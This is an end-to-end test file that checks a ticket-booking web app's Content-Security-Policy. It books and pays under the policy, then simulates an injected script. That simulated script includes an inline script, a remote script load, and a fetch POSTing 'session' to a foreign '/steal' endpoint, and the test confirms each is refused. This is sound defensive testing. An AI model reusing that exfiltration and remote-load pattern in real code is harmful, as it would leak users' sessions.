// The web export served through the backend (KVN_WEB_DIST) under the Content-Security-Policy its
// _headers file names: the app works under it from home through the bot check and the gateway's
// Checkout (both development stand-ins) to the ticket, without a single refusal of its own, while a
// script or a request the app did not bring is refused.
import assert from 'node:assert/strict';
import { test } from 'node:test';

import { findShow, holdAnswer, openShow, pickSeats, signIn } from './harness/app';
import { E2E_RAZORPAY_KEY_ID } from './harness/buildSettings';
import { withJourney } from './harness/journey';

/**
 * A function rather than a constant because KVN_RAZORPAY_API is built from the origin it receives;
 * withJourney takes it as backendEnv.
 */
const gateway = (origin: string) => ({
  KVN_RAZORPAY_KEY_ID: E2E_RAZORPAY_KEY_ID,
  KVN_RAZORPAY_KEY_SECRET: 'e2e-razorpay-secret',
  KVN_RAZORPAY_WEBHOOK_SECRET: 'e2e-webhook-secret',
  KVN_RAZORPAY_API: `${origin}/dev/razorpay-api`,
  KVN_QUEUE_AHEAD: '0',
});

/**
 * Must match by hand what RECORD_VIOLATIONS pushes: that script is a string, so the compiler can't
 * compare the two.
 */
interface Violation {
  directive: string;
  /**
   * The word "inline" for a refused inline script, otherwise the address that was refused.
   */
  blocked: string;
}

// Every refusal the policy makes on the page, as the page itself hears of it.
const RECORD_VIOLATIONS = `
  (() => {
    const seen = [];
    Object.defineProperty(window, '__kvnViolations', { value: seen });
    document.addEventListener('securitypolicyviolation', (e) => seen.push({ directive: e.effectiveDirective, blocked: e.blockedURI }));
  })();
`;

/**
 * Splits a policy into directive names and their values, quotes kept: "script-src 'self';
 * object-src 'none';" gives script-src → ["'self'"] and object-src → ["'none'"]. The empty piece
 * after a closing semicolon becomes [''] and is filtered out.
 */
function directives(policy: string): Map<string, string[]> {
  return new Map(
    policy
      .split(';')
      .map((d) => d.trim().split(/\s+/))
      .filter((parts) => parts[0])
      .map(([name, ...values]) => [name!, values]),
  );
}

test('under its Content-Security-Policy the app books and pays; injected scripts and requests are refused', { timeout: 240_000 }, () =>
  withJourney('csp', { backendEnv: gateway, webHost: true, city: false }, async ({ page, context, backend, site, shot }) => {
    await context.addInitScript(RECORD_VIOLATIONS);
    const violations = () => page.evaluate(() => (window as unknown as { __kvnViolations: Violation[] }).__kvnViolations);

    const response = await page.goto('/');
    assert.ok(response);
    const policy = response.headers()['content-security-policy'];
    assert.ok(policy, 'the app page carries a Content-Security-Policy');
    const csp = directives(policy);
    const scripts = csp.get('script-src') ?? [];
    assert.ok(scripts.includes("'self'"), policy);
    for (const loose of ["'unsafe-inline'", "'unsafe-eval'", '*', 'http:', 'https:', 'data:']) assert.ok(!scripts.includes(loose), `script-src allows ${loose}`);
    assert.deepEqual(csp.get('object-src'), ["'none'"]);
    assert.equal(response.headers()['x-content-type-options'], 'nosniff');

    await page.getByText('Which city are you in?', { exact: true }).waitFor();
    await page.getByRole('radio', { name: 'All cities', exact: true }).click();
    const pick = await findShow(backend, { hot: true });
    await openShow(page, pick);
    await page.getByRole('checkbox', { name: 'Verify' }).check();
    await page.getByText('Verified', { exact: true }).waitFor();
    await page.getByRole('button', { name: 'Join the queue', exact: true }).click();
    await pickSeats(page, 1);
    const held = holdAnswer(page);
    await page.getByRole('button', { name: 'Hold 1 seat', exact: true }).click();
    await signIn(page, '9123456790');
    await held;
    await page.getByText('Almost yours.', { exact: true }).waitFor();
    await page.getByRole('button', { name: /^Pay ₹/ }).click();
    const checkout = page.getByRole('dialog', { name: 'Checkout' });
    await checkout.waitFor();
    await shot('1-checkout');
    await checkout.getByRole('button', { name: 'Pay', exact: true }).click();
    await page.getByText('Enjoy the movie.', { exact: true }).waitFor();
    await page.getByRole('img', { name: 'Ticket QR code' }).waitFor();
    await shot('2-ticket');
    assert.deepEqual(await violations(), [], 'the app itself needs nothing the policy refuses');

    // What an injected script would try: run inline, load code from elsewhere, send the session away.
    const foreign = site.url;
    const outcome = await page.evaluate(async (elsewhere) => {
      const w = window as unknown as Record<string, unknown>;
      const inline = document.createElement('script');
      inline.textContent = 'window.__kvnInjected = "inline";';
      document.head.appendChild(inline);
      const loaded = await new Promise<string>((resolve) => {
        const remote = document.createElement('script');
        remote.src = `${elsewhere}/_expo/static/js/web/injected.js`;
        remote.onload = () => resolve('loaded');
        remote.onerror = () => resolve('refused');
        document.head.appendChild(remote);
      });
      const sent = await fetch(`${elsewhere}/steal`, { method: 'POST', body: 'session' }).then(
        () => 'sent',
        () => 'refused',
      );
      return { inline: w.__kvnInjected ?? null, loaded, sent };
    }, foreign);
    assert.deepEqual(outcome, { inline: null, loaded: 'refused', sent: 'refused' });
    const refused = await violations();
    assert.deepEqual(
      refused.map((v) => v.directive).sort(),
      ['connect-src', 'script-src-elem', 'script-src-elem'],
      JSON.stringify(refused),
    );
  }),
);
